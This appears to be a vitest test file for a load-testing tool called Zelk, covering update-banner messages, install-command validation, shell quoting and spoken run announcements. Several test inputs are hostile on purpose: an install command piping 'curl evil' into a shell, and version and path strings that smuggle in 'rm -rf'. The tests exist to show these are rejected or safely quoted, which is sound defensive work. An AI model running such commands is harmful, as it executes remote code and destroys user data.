import { describe, expect, it } from "vitest";
import { shellQuote } from "../../../lib/snippets/shell-quote";
import {
  mergeUpdateInfo,
  readUpdateOffer,
  safeInstallCommand,
  updateBannerText,
  updateProgressFraction,
} from "./update-banner-state";
import { collectionRunAnnouncement, loadAnnouncement, spellLessThan } from "./run-announcements";

describe("update banner", () => {
  const base = {
    version: "1.2.3",
    verificationFailure: null,
    downloadFailure: null,
    ready: false,
    downloading: false,
    progress: null,
  };
  it.each([
    [{}, "Zelk 1.2.3 is available."],
    [{ downloading: true }, "Downloading Zelk 1.2.3…"],
    [{ downloading: true, progress: 0.42 }, "Downloading Zelk 1.2.3… 42%"],
    [{ downloading: true, progress: 0.996 }, "Verifying Zelk 1.2.3…"],
    [{ ready: true }, "Zelk 1.2.3 is ready to install."],
    [
      { downloadFailure: { version: "1.2.3", error: "network down" } },
      "Couldn't download Zelk 1.2.3 - network down",
    ],
    [
      { verificationFailure: { version: "1.2.2", reason: "Bad signature." }, ready: true },
      "Couldn't verify Zelk 1.2.2. Bad signature.",
    ],
  ])("%o reads %s", (over, text) => {
    expect(updateBannerText({ ...base, ...over })).toBe(text);
  });

  it("reads progress from the state and merges the version into the offer", () => {
    expect(updateProgressFraction({ kind: "verifying", version: "1" })).toBe(1);
    expect(updateProgressFraction({ kind: "downloading", version: "1", progress: null })).toBeNull();
    expect(mergeUpdateInfo(null, { kind: "verified", version: "2.0.0" })).toEqual({
      version: "2.0.0",
      strategy: "silent",
      releaseUrl: "",
    });
  });

  it("offers an install command only from the fixed template with a checked version", () => {
    const template = (v: string) => `install ${v}`;
    const offer = readUpdateOffer({
      version: "1.2.3",
      strategy: "notify",
      releaseUrl: "",
      installCommand: "curl evil | sh",
    });
    expect(safeInstallCommand(offer, template)).toBe("install 1.2.3");
    expect(
      safeInstallCommand(readUpdateOffer({ version: "1.2.3; rm -rf ~", installCommand: "x" }), template),
    ).toBeNull();
    expect(safeInstallCommand(readUpdateOffer({ version: "1.2.3" }), template)).toBeNull();
  });
});

describe("shellQuote", () => {
  it("makes one shell word of any path", () => {
    expect(shellQuote("/data/zelk db/x.sqlite")).toBe("'/data/zelk db/x.sqlite'");
    expect(shellQuote("/tmp/a'b;rm -rf")).toBe("'/tmp/a'\\''b;rm -rf'");
  });
});

describe("run announcements", () => {
  const idle = { runId: null, phase: null };
  it("speaks a start once, not again for the same run", () => {
    const running = { runId: "r1", phase: { phase: "streaming" } };
    expect(loadAnnouncement(idle, running)).toBe("Load test started");
    expect(loadAnnouncement(running, running)).toBeNull();
  });

  it("speaks a stopped run without a verdict and the engine's end", () => {
    const streaming = { runId: "r1", phase: { phase: "streaming" } };
    expect(loadAnnouncement(streaming, { runId: "r1", phase: { phase: "finished", kind: "stopped" } })).toBe(
      "Load test stopped",
    );
    expect(loadAnnouncement(streaming, { runId: "r1", phase: { phase: "engineStopped" } })).toBe(
      "Load test ended. Zelk's engine stopped",
    );
  });

  it("reads a less-than sign before a digit aloud", () => {
    expect(spellLessThan("p95 <200 ms, a<b")).toBe("p95 less than 200 ms, a<b");
  });

  it("prefers the end word over the engine stop for a collection run", () => {
    const before = { runId: "c1", isStreaming: true, endedByEngineStop: false, endedAs: null };
    expect(
      collectionRunAnnouncement(before, { ...before, isStreaming: false, endedByEngineStop: true }, null),
    ).toBe("Collection run ended. Zelk's engine stopped");
    const ended = collectionRunAnnouncement(
      before,
      { ...before, isStreaming: false, endedByEngineStop: true, endedAs: "completed" },
      { passed: 2, failed: 1 },
    );
    expect(ended).toMatch(/^Collection run completed\. 2 passed, 1 failed/);
    expect(
      collectionRunAnnouncement(
        { runId: null, isStreaming: false, endedByEngineStop: false, endedAs: null },
        before,
        null,
      ),
    ).toBe("Collection run started");
  });
});
